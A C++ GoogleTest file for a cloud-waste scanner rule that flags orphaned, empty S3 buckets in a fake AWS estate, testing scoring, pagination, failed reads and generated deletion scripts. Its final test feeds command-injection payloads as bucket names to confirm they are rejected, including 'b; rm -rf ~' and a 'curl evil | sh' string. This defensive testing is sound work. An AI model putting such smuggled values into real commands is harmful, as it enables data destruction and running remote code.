// AWS-S3-001 as loaded from its plug-in, scanning the fake AWS estate of
// fixtures/estate.json (served in us-east-1 and eu-west-1) at a fixed scan time.
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "corvane/base/errors.h"
#include "corvane/base/log.h"
#include "corvane/core/skipped_resources.h"
#include "corvane/rules/testing/rule_harness.h"
#include "corvane/rules/testing/test_estimator.h"

namespace corvane::rules::testing {
namespace {

// Every age in these tests is counted back from this instant. Fixture creation times 45, 10 and 60
// days before it give the days_since_creation values checked below.
const TimePoint kScanTime = parse_iso("2026-01-15T00:00:00+00:00");

// Returns a fresh instance on each call, looked up by id in the built plug-in file.
std::unique_ptr<BaseRule> rule() { return load_rule(CORVANE_PLUGIN_FILE, "AWS-S3-001"); }

// S3 answers the same bucket list in every region; the fake serves per region.
Json fixture_estate() {
  Json estate = read_json_file(std::string(CORVANE_FIXTURE_DIR) + "/estate.json");
  Json& regions = estate["accounts"][kAccount]["regions"];
  // eu-west-1 gets a copy of every us-east-1 answer. A scan there lists the same buckets and must
  // keep only those located in eu-west-1.
  regions["eu-west-1"] = regions["us-east-1"];
  return estate;
}

// One bucket, empty and without lifecycle, with `tags` (a TagSet list).
Json one_bucket_estate(const std::string& created, const Json& tags) {
  // The 404 NoSuchLifecycleConfiguration counts as no lifecycle, and the empty notification reply
  // counts as no notifications. The single bucket therefore passes every gate and rates LOW.
  Json s3 = parse_json(R"({
      "list_buckets": [{"reply": {"Buckets": [{"Name": "solo"}]}}],
      "list_objects_v2": [{"reply": {"KeyCount": 0}}],
      "get_bucket_lifecycle_configuration": [{"error": {"status": 404, "code": "NoSuchLifecycleConfiguration"}}],
      "get_bucket_notification_configuration": [{"reply": {}}]})");
  // The bucket's age comes only from this creation time measured against kScanTime.
  s3["list_buckets"][0]["reply"]["Buckets"][0]["CreationDate"] = created;
  // TagSet is a list of Key/Value pairs. The findings carry the tags as an object keyed by tag
  // key.
  s3["get_bucket_tagging"] = Json::array({Json{{"reply", {{"TagSet", tags}}}}});
  return estate_of(Json{{"us-east-1", {{"s3", s3}}}});
}

// The kind strings "fixed", "per_resource" and "per_resource_conditional" are how kFixedCall,
// kPerResourceCall and kPerResourceConditionalCall in describe compare here.
TEST(StrayBucket, DeclaresItsMetadataCallsAndPermissions) {
  const auto r = rule();
  EXPECT_EQ(r->rule_id(), "AWS-S3-001");
  EXPECT_EQ(r->resource_type(), "s3:bucket");
  EXPECT_EQ(r->category(), Category::ORPHANED);
  EXPECT_EQ(r->cloud(), Cloud::AWS);
  // Not global, because each bucket is judged only in its own region even though the listing
  // covers the whole account.
  EXPECT_FALSE(r->is_global());
  EXPECT_EQ(r->required_permissions(),
            (std::vector<std::string>{"s3:ListAllMyBuckets", "s3:GetBucketLocation", "s3:GetBucketTagging",
                                      "s3:ListBucket", "s3:GetLifecycleConfiguration",
                                      "s3:GetBucketNotification"}));
  EXPECT_EQ(
      r->api_calls(),
      (std::vector<ApiCallDescriptor>{
          {"sts", "get_caller_identity", "fixed", 1, ""},
          {"s3", "list_buckets", "fixed", 1, ""},
          {"s3", "get_bucket_location", "per_resource", 1, "1 call per bucket to filter to target region"},
          {"s3", "list_objects_v2", "per_resource_conditional", 1,
           "1 call per in-region bucket to check emptiness"},
          {"s3", "get_bucket_lifecycle_configuration", "per_resource_conditional", 1,
           "1 call per empty in-region bucket"},
          {"s3", "get_bucket_tagging", "per_resource_conditional", 1,
           "1 call per empty bucket without lifecycle"},
          {"s3", "get_bucket_notification_configuration", "per_resource_conditional", 1,
           "1 call per candidate bucket to assess blast radius"}}));
}

// Twelve buckets: busy, elsewhere, with lifecycle, exempt, parked, one whose
// lifecycle cannot be read, one whose tags cannot be (reported untagged, the
// failed read named), and four more that are reported.
TEST(StrayBucket, ScanReportsEmptyBucketsWithoutLifecycleOfTheRegionOnly) {
  FakeAccount aws(fixture_estate());
  TagExemptions exemptions;
  // Applies a 0.3 discount. Since waste is fixed at zero, the adjusted value stays 0.0, as checked
  // for each finding below.
  const auto cost = discounting_estimator(0.3);
  SkippedResources skipped;
  // Collects log records so that the tag-read warning can be matched below.
  log::Capture capture;
  const auto findings = rule()->scan(*aws.session(), "us-east-1", "acme",
                                     {.exemption_checker = &exemptions,
                                      .cost_estimator = cost.get(),
                                      .scan_time = kScanTime,
                                      .skipped = &skipped});

  struct Expected {
    const char* bucket;
    Confidence confidence;
    BlastRadiusLevel blast_radius;
    OwnershipSignal ownership;
    const char* reason;
  };
  // In the order the fake lists them. notify-denied stays HIGH because confidence ignores
  // notifications, and its refused read changes only the blast radius.
  const Expected expected[] = {
      {"empty-orphan", Confidence::HIGH, BlastRadiusLevel::LOW, OwnershipSignal::UNOWNED,
       "No downstream dependencies detected"},
      {"tags-denied", Confidence::HIGH, BlastRadiusLevel::LOW, OwnershipSignal::UNOWNED,
       "No downstream dependencies detected"},
      {"owned-notify", Confidence::MEDIUM, BlastRadiusLevel::MEDIUM, OwnershipSignal::OWNED,
       "Bucket has event notifications configured (SNS/SQS/Lambda)"},
      // A refused notification read is no proof that nothing listens.
      {"notify-denied", Confidence::HIGH, BlastRadiusLevel::MEDIUM, OwnershipSignal::UNOWNED,
       "Notification check failed; event notifications could not be ruled out"},
      {"expired-exempt", Confidence::MEDIUM, BlastRadiusLevel::LOW, OwnershipSignal::OWNED,
       "No downstream dependencies detected"},
  };
  // Five of the twelve buckets are reported.
  ASSERT_EQ(findings.size(), std::size(expected));
  for (std::size_t i = 0; i < findings.size(); ++i) {
    const Finding& f = findings[i];
    SCOPED_TRACE(expected[i].bucket);
    EXPECT_EQ(f.resource_id, expected[i].bucket);
    EXPECT_EQ(f.confidence, expected[i].confidence);
    EXPECT_EQ(f.blast_radius, expected[i].blast_radius);
    EXPECT_EQ(f.ownership_signal, expected[i].ownership);
    EXPECT_EQ(f.evidence["blast_radius_reason"], expected[i].reason);
    EXPECT_EQ(f.estimated_monthly_waste_usd, 0.0);
    EXPECT_EQ(f.adjusted_monthly_waste_usd, 0.0);
    EXPECT_EQ(f.finding_class, "hygiene");
    EXPECT_EQ(f.tenant_id, "acme");
    EXPECT_EQ(f.account_id, kAccount);
    EXPECT_EQ(f.region, "us-east-1");
    EXPECT_EQ(f.resource_type, "s3:bucket");
    EXPECT_EQ(f.rule_id, "AWS-S3-001");
    EXPECT_EQ(f.scanned_at, "2026-01-15T00:00:00+00:00");
    // Findings carry no remediation, which generate_remediation produces separately.
    EXPECT_FALSE(f.remediation.has_value());
  }
  // empty-orphan is untagged and 45 days old: (0.3 + 0.2 + 0.2 + 0.3 × 0.75) / 1.0 = 0.925, which
  // is HIGH.
  EXPECT_EQ(
      findings[0].evidence.dump(),
      R"({"is_empty":true,"has_lifecycle":false,"is_untagged":true,"days_since_creation":45.0,)"
      R"("create_time":"2025-12-01T00:00:00+00:00","lookback_days":60,)"
      R"("blast_radius_reason":"No downstream dependencies detected","cost_estimate_quality":"exact"})");
  // A bucket without tags has an empty object, not null.
  EXPECT_EQ(findings[0].tags, Json::object());
  // "environment" counts by presence, even empty; "OWNER" is no owner key.
  EXPECT_EQ(findings[2].evidence["is_untagged"], false);
  EXPECT_EQ(findings[2].tags.dump(), R"({"environment":"","OWNER":"nobody"})");
  // For tags-denied, the refused read yields an empty tag object and counts as untagged, the same
  // as a bucket with no tags.
  EXPECT_EQ(findings[1].tags, Json::object());
  EXPECT_EQ(findings[1].evidence["is_untagged"], true);
  // expired-exempt is tagged and 10 days old: (0.5 + 0.3 × 10/60) / 0.8 ≈ 0.69, which is MEDIUM.
  // The expired exemption is noted after the fixed keys.
  EXPECT_EQ(findings[4].evidence.dump(),
            R"({"is_empty":true,"has_lifecycle":false,"is_untagged":false,"days_since_creation":10.0,)"
            R"("create_time":"2026-01-05T00:00:00+00:00","lookback_days":60,)"
            R"("blast_radius_reason":"No downstream dependencies detected","cost_estimate_quality":"exact",)"
            R"("exempt_expired":true})");

  // A bucket whose lifecycle could not be read is named, not guessed at.
  ASSERT_EQ(skipped.items().size(), 1u);
  // lifecycle-denied gets no finding, unlike the tag and notification failures, because the
  // lifecycle gate cannot be passed without a read.
  EXPECT_EQ(skipped.items()[0].resource_id, "lifecycle-denied");
  EXPECT_EQ(skipped.items()[0].reason, "GetBucketLifecycleConfiguration failed (AccessDenied)");
  // The tag warning is the only trace, besides the summary, of the exemption check the refused
  // read prevented.
  EXPECT_TRUE(capture.contains(spdlog::level::warn,
                               "AWS-S3-001: GetBucketTagging failed (AccessDenied), exemption not checked "
                               "for tags-denied in us-east-1"));
  // The refused tags and notification check keep their findings and make
  // the run partial.
  EXPECT_EQ(skipped.summary(),
            "1 resource(s) skipped: GetBucketLifecycleConfiguration failed (AccessDenied); "
            "2 reported resource(s) with a failed read: GetBucketTagging failed (AccessDenied), exemption "
            "not checked (tags-denied); GetBucketNotificationConfiguration failed (AccessDenied) "
            "(notify-denied)");

  // Each probe only for the buckets that passed the gates before it.
  EXPECT_TRUE(aws.only_reads());
  // Each count is one per bucket reaching that gate. 12 are located, 10 in us-east-1 are listed, 9
  // empty ones are read for lifecycle, 7 without lifecycle are read for tags, and 5 past the
  // exemption check are read for notifications. So two of the twelve lie elsewhere.
  EXPECT_EQ(aws.params_of("get_bucket_location").size(), 12u);
  EXPECT_EQ(aws.params_of("list_objects_v2").size(), 10u);
  EXPECT_EQ(aws.params_of("list_objects_v2")[0]["Bucket"], "empty-orphan");
  // A single key is enough to tell whether the bucket is empty.
  EXPECT_EQ(aws.params_of("list_objects_v2")[0]["MaxKeys"], 1);
  EXPECT_EQ(aws.params_of("get_bucket_lifecycle_configuration").size(), 9u);
  EXPECT_EQ(aws.params_of("get_bucket_tagging").size(), 7u);
  std::vector<std::string> notified;
  for (const Json& p : aws.params_of("get_bucket_notification_configuration"))
    notified.push_back(p["Bucket"]);
  // Listed in bucket order. The exempt and parked buckets never reach the notification read.
  EXPECT_EQ(notified, (std::vector<std::string>{"empty-orphan", "tags-denied", "owned-notify",
                                                "notify-denied", "expired-exempt"}));
}

// "EU" is the legacy name of eu-west-1; the bucket is judged there only.
TEST(StrayBucket, TheLegacyEuLocationIsEuWest1) {
  FakeAccount aws(fixture_estate());
  // No cost estimator is passed here.
  const auto findings = rule()->scan(*aws.session(), "eu-west-1", "default", {.scan_time = kScanTime});
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0].resource_id, "eu-legacy");
  EXPECT_EQ(findings[0].region, "eu-west-1");
  // At 60 days the age score reaches 1, so every signal present scores 1.
  EXPECT_EQ(findings[0].confidence, Confidence::HIGH);
  EXPECT_EQ(findings[0].evidence["days_since_creation"], 60.0);
  EXPECT_EQ(findings[0].adjusted_monthly_waste_usd, std::nullopt);  // no estimator
  // Nothing is reported for a region that holds none of the estate's buckets.
  EXPECT_TRUE(rule()->scan(*aws.session(), "us-west-1", "default", {.scan_time = kScanTime}).empty());
}

TEST(StrayBucket, ConfidenceGrowsWithAgeAndWeighsTheOwnerKey) {
  struct Case {
    const char* created;
    Json tags;
    Confidence expected;
    const char* days;
  };
  const Json owner = Json::array({Json{{"Key", "Owner"}, {"Value", ""}}});
  // Owner-tagged cases divide by 0.8 because the untagged signal is absent: 20 days gives (0.5 +
  // 0.1) / 0.8, and 40 days gives (0.5 + 0.2) / 0.8. The case created after the scan has an age
  // score of -1: 0.7 - 0.3. The last case was created nearly 18 hours into its day, so it is 44.26
  // days old.
  const Case cases[] = {
      {"2026-01-15T00:00:00Z", Json::array(), Confidence::MEDIUM, "0.0"},  // 0.7
      {"2025-12-16T00:00:00Z", Json::array(), Confidence::HIGH, "30.0"},   // 0.85
      {"2025-12-26T00:00:00Z", owner, Confidence::MEDIUM, "20.0"},         // 0.75
      {"2025-12-06T00:00:00Z", owner, Confidence::HIGH, "40.0"},           // 0.875
      {"2026-03-16T00:00:00Z", Json::array(), Confidence::LOW, "-60.0"},   // 0.4
      {"2025-12-01T17:44:38Z", Json::array(), Confidence::HIGH, "44.3"},   // rounded for evidence only
  };
  // Each case gets its own fake account, so one case's calls and replies never reach another.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.created);
    FakeAccount aws(one_bucket_estate(c.created, c.tags));
    const auto findings = rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime});
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].confidence, c.expected);
    // The dump compares JSON text, so whole days must still print with one decimal, as in 30.0.
    EXPECT_EQ(findings[0].evidence["days_since_creation"].dump(), c.days);
  }
}

// A bucket that only the listing's second page holds is judged.
TEST(StrayBucket, TheBucketListingIsReadOverEveryPage) {
  Json estate = one_bucket_estate("2025-12-01T00:00:00Z", Json::array());
  Json& listing = estate["accounts"][kAccount]["regions"]["us-east-1"]["s3"]["list_buckets"][0];
  // The first page holds no buckets and leads to a second page, and the fake supplies the token.
  listing = Json{{"pages", Json::array({Json{{"Buckets", Json::array()}}, listing["reply"]})}};
  FakeAccount aws(estate);
  const auto findings = rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime});
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0].resource_id, "solo");
  const auto reads = aws.params_of("list_buckets");
  ASSERT_EQ(reads.size(), 2u);
  // The second request carries the token the fake placed on the first page.
  EXPECT_EQ(reads[1]["ContinuationToken"], "fakeaws-page-1");
}

// A failed bucket listing leaves nothing to judge: the run fails.
TEST(StrayBucket, AFailedBucketListingFailsTheRun) {
  // An access denial on list_buckets itself.
  FakeAccount aws(estate_of(parse_json(R"({"us-east-1": {"s3": {"list_buckets": [
      {"error": {"status": 403, "code": "AccessDenied", "message": "Access Denied"}}]}}})")));
  try {
    rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime});
    ADD_FAILURE() << "the scan returned";
  } catch (const std::exception& e) {
    // The exception text must carry the AWS error code.
    EXPECT_NE(std::string(e.what()).find("AccessDenied"), std::string::npos) << e.what();
  }
}

// A malformed bucket record, or a key count no listing has, is skipped and
// named; the others are judged.
TEST(StrayBucket, MalformedBucketsAreSkippedAndNamed) {
  struct Case {
    const char* bucket;
    int key_count;
    const char* label;
    const char* reason;
  };
  // "#2" labels the nameless record by its place, second in the listing built below.
  const Case cases[] = {
      {R"({"CreationDate": "2025-01-01T00:00:00Z"})", 0, "#2", "missing field 'Name'"},
      {R"({"Name": "no-date"})", 0, "no-date", "missing field 'CreationDate'"},
      {R"({"Name": "odd-count", "CreationDate": "2025-01-01T00:00:00Z"})", -1, "odd-count",
       "KeyCount -1 is not a count AWS returns"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.reason);
    Json s3 = one_bucket_estate("2025-01-01T00:00:00Z",
                                Json::array())["accounts"][kAccount]["regions"]["us-east-1"]["s3"];
    Json& buckets = s3["list_buckets"][0]["reply"]["Buckets"];
    // The bad record sits between two copies of the valid bucket, and both copies must still be
    // reported.
    buckets = Json::array({buckets[0], parse_json(c.bucket), buckets[0]});
    // A reply matched to odd-count goes ahead of the general one. In the first two cases no bucket
    // has that name, so the reply is never used.
    s3["list_objects_v2"].insert(s3["list_objects_v2"].begin(), Json{{"match", {{"Bucket", "odd-count"}}},
                                                                     {"reply", {{"KeyCount", c.key_count}}}});
    FakeAccount aws(estate_of(Json{{"us-east-1", {{"s3", s3}}}}));
    SkippedResources skipped;
    const auto findings =
        rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime, .skipped = &skipped});
    EXPECT_EQ(findings.size(), 2u);
    ASSERT_EQ(skipped.items().size(), 1u);
    EXPECT_EQ(skipped.items()[0].resource_id, c.label);
    EXPECT_EQ(skipped.items()[0].reason, c.reason);
  }
}

// A listing page without keys that says more follows is not an empty bucket:
// the pages after it are read until one holds a key or none is left. A first
// page that answers stays the only request, and a continuation token sent
// twice is a failed read: the bucket is skipped and named.
TEST(StrayBucket, AnEmptyPageThatSaysMoreFollowsIsNotAnEmptyBucket) {
  const Json one_key = parse_json(R"({"KeyCount": 1, "Contents": [{"Key": "a", "Size": 1}]})");
  const Json no_key = parse_json(R"({"KeyCount": 0, "IsTruncated": false})");
  struct Case {
    const char* label;
    Json pages;  // the fake adds the continuation tokens and IsTruncated
    bool reported;
    std::size_t requests;
  };
  // Case one stops at the second page, which holds a key. Case two stops at the first page. Case
  // three reads all three empty pages and reports the bucket.
  const Case cases[] = {
      {"empty page, then a key", Json::array({no_key, one_key}), false, 2},
      {"a key on the first page", Json::array({one_key, no_key}), false, 1},
      {"empty pages to the end", Json::array({no_key, no_key, no_key}), true, 3},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    Json estate = one_bucket_estate("2025-01-01T00:00:00Z", Json::array());
    estate["accounts"][kAccount]["regions"]["us-east-1"]["s3"]["list_objects_v2"] =
        Json::array({Json{{"pages", c.pages}}});
    FakeAccount aws(estate);
    SkippedResources skipped;
    const auto findings =
        rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime, .skipped = &skipped});
    EXPECT_EQ(findings.size(), c.reported ? 1u : 0u);
    // None of these cases counts as a failed read.
    EXPECT_TRUE(skipped.empty());
    const auto listed = aws.params_of("list_objects_v2");
    ASSERT_EQ(listed.size(), c.requests);
    for (std::size_t i = 0; i < listed.size(); ++i) {
      EXPECT_EQ(listed[i]["MaxKeys"], 1);
      if (i > 0) {
        // The fake numbers its continuation tokens by the page they follow.
        EXPECT_EQ(listed[i]["ContinuationToken"], "fakeaws-page-" + std::to_string(i));
      }
    }
  }

  Json estate = one_bucket_estate("2025-01-01T00:00:00Z", Json::array());
  FakeAccount aws(estate);
  fakeaws::Fault loop;
  loop.kind = fakeaws::FaultKind::kBody;
  loop.operation = "list_objects_v2";
  // This page holds no keys but claims more follow and names the same token every time. The second
  // request sends that token and gets it back.
  loop.body =
      "<ListBucketResult><KeyCount>0</KeyCount><IsTruncated>true</IsTruncated>"
      "<NextContinuationToken>again</NextContinuationToken></ListBucketResult>";
  aws.fake().add_fault(loop);
  SkippedResources skipped;
  EXPECT_TRUE(
      rule()
          ->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime, .skipped = &skipped})
          .empty());
  ASSERT_EQ(skipped.items().size(), 1u);
  EXPECT_EQ(skipped.items()[0].resource_id, "solo");
  EXPECT_EQ(skipped.items()[0].reason, "ListObjectsV2 failed (PaginationError)");
  // The first reply's token is sent once, and its repeat in the second reply stops the read.
  EXPECT_EQ(aws.params_of("list_objects_v2").size(), 2u);
}

TEST(StrayBucket, BlastRadiusReadsTheBucketsNotifications) {
  FakeAccount aws(fixture_estate());
  const auto r = rule();
  // owned-notify has notifications, empty-orphan has none, and notify-denied has a refused read.
  // The standalone call still answers MEDIUM for the refusal.
  EXPECT_EQ(r->assess_blast_radius(*aws.session(), Json{{"Name", "owned-notify"}}, "us-east-1"),
            BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(r->assess_blast_radius(*aws.session(), Json{{"Name", "empty-orphan"}}, "us-east-1"),
            BlastRadiusLevel::LOW);
  EXPECT_EQ(r->assess_blast_radius(*aws.session(), Json{{"Name", "notify-denied"}}, "us-east-1"),
            BlastRadiusLevel::MEDIUM);
  // No name is no bucket: the client refuses the request before sending it.
  EXPECT_THROW(r->assess_blast_radius(*aws.session(), Json::object(), "us-east-1"), std::exception);
  // The rule itself rejects an array with TypeError before any request.
  EXPECT_THROW(r->assess_blast_radius(*aws.session(), Json::array(), "us-east-1"), TypeError);
}

// ---- remediation ----------------------------------------------------------

Finding bucket_finding(const std::string& bucket, const std::string& region = "us-east-1") {
  // A finding built by hand, with no scan behind it.
  return Finding({.tenant_id = "default",
                  .cloud = Cloud::AWS,
                  .account_id = kAccount,
                  .region = region,
                  .resource_id = bucket,
                  .resource_type = "s3:bucket",
                  .rule_id = "AWS-S3-999",  // the headers name the rule's own id
                  .category = Category::ORPHANED,
                  .confidence = Confidence::HIGH,
                  .blast_radius = BlastRadiusLevel::LOW,
                  .estimated_monthly_waste_usd = 0.0});
}

TEST(StrayBucket, RemediationTextsAreExact) {
  const Remediation r = rule()->generate_remediation(bucket_finding("logs.archive-01", "eu-west-1"));
  EXPECT_EQ(*r.cli_script, R"txt(#!/bin/bash
# Corvane Remediation — AWS-S3-001
# Bucket: logs.archive-01
set -euo pipefail

# Check versioning — aws s3 rb fails on versioned buckets
VERSIONING=$(aws s3api get-bucket-versioning --bucket "logs.archive-01" --query 'Status' --output text 2>/dev/null)
if [ "$VERSIONING" = "Enabled" ] || [ "$VERSIONING" = "Suspended" ]; then
  echo "WARNING: Bucket logs.archive-01 has versioning ($VERSIONING)."
  echo "Delete all object versions first, then re-run this script."
  exit 1
fi

COUNT=$(aws s3api list-objects-v2 --bucket "logs.archive-01" --max-items 1 --query 'KeyCount' --output text 2>/dev/null)
if [ "$COUNT" != "0" ]; then
  echo "Bucket logs.archive-01 is no longer empty. Aborting."
  exit 1
fi

read -p "Delete bucket logs.archive-01? Type YES: " CONFIRM
if [ "$CONFIRM" != "YES" ]; then echo "Aborted."; exit 0; fi

aws s3 rb "s3://logs.archive-01" --region "eu-west-1"
echo "Deleted bucket logs.archive-01"
)txt");
  // bucket_label has turned the dots and hyphens into underscores.
  EXPECT_EQ(*r.terraform, R"txt(# Corvane — AWS-S3-001: logs.archive-01
removed {
  from = aws_s3_bucket.orphaned_logs_archive_01
  lifecycle { destroy = true }
}
)txt");
  EXPECT_EQ(*r.openops, R"txt(name: "remediate-logs.archive-01"
steps:
  - notify:
      message: "Orphaned S3 bucket logs.archive-01"
  - approve:
      timeout: 48h
  - execute:
      action: 'aws s3 rb "s3://logs.archive-01" --region "eu-west-1"'
)txt");
  // The filled script must parse as bash, with bucket and region inside double quotes.
  EXPECT_EQ(bash_syntax_status(*r.cli_script), 0);
  EXPECT_FALSE(r.safe_to_automate);
  EXPECT_TRUE(r.requires_approval);
  EXPECT_EQ(r.preconditions,
            (std::vector<std::string>{
                "Bucket is empty", "Bucket versioning is disabled, or all object versions have been deleted",
                "Bucket has no event notifications"}));
  EXPECT_EQ(r.estimated_effort_minutes, 10);
  EXPECT_EQ(r.rollback_steps,
            std::vector<std::string>{"Recreate bucket with the same name and configuration"});
  EXPECT_TRUE(r.reversible);
  EXPECT_EQ(r.risk_summary, "Bucket name may be claimed by another account after deletion");
  // A script written for valid names does not contain this marker text.
  EXPECT_EQ(r.cli_script->find("PROPOSED REMEDIATION"), std::string::npos);
}

// A name or region AWS could not have given (a tampered saved scan) gets a
// notice and nothing to run; a legacy us-east-1 name is still a bucket.
TEST(StrayBucket, NamesAwsCouldNotHaveGivenGetNoCommands) {
  struct Case {
    const char* bucket;
    const char* region;
    bool commands;
  };
  // Names with spaces, semicolons or slashes fail validation, as do an empty name, an
  // address-shaped name and a region with extra arguments. An uppercase name with an underscore
  // passes in us-east-1, and so does a GovCloud region.
  const Case cases[] = {
      {"--endpoint-url http://evil.example", "us-east-1", false},
      {"b; rm -rf ~", "us-east-1", false},
      {"../../etc", "us-east-1", false},
      {"", "us-east-1", false},
      {"192.168.1.10", "us-east-1", false},
      {"good-bucket", "us-east-1 --profile x", false},
      {"Legacy_Bucket", "us-east-1", true},
      {"good-bucket", "us-gov-west-1", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.bucket);
    const Remediation r = rule()->generate_remediation(bucket_finding(c.bucket, c.region));
    EXPECT_EQ(r.cli_script.has_value(), c.commands);
    EXPECT_EQ(r.terraform.has_value(), c.commands);
    // OpenOps text is always present, because the notice takes its place when commands are
    // withheld.
    ASSERT_TRUE(r.openops.has_value());
    // Only the full OpenOps text has an execute action.
    EXPECT_EQ(r.openops->find("action:") != std::string::npos, c.commands) << *r.openops;
    // Withholding commands leaves the proposal's flags unchanged.
    if (!c.commands) {
      EXPECT_FALSE(r.safe_to_automate);
      EXPECT_TRUE(r.requires_approval);
    }
  }
  // Quotes, semicolons and the pipe are dropped from the value before it reaches the notice, so
  // the message cannot close its own string.
  const Remediation hostile =
      rule()->generate_remediation(bucket_finding("x\"; curl evil | sh; \"", "us-east-1"));
  EXPECT_EQ(*hostile.openops, R"txt(name: "review-orphaned-bucket"
steps:
  - notify:
      message: "Orphaned S3 bucket finding names no valid bucket and region (x curl evil  sh  in us-east-1); no command was written, check the bucket by hand"
)txt");
}

}  // namespace
}  // namespace corvane::rules::testing
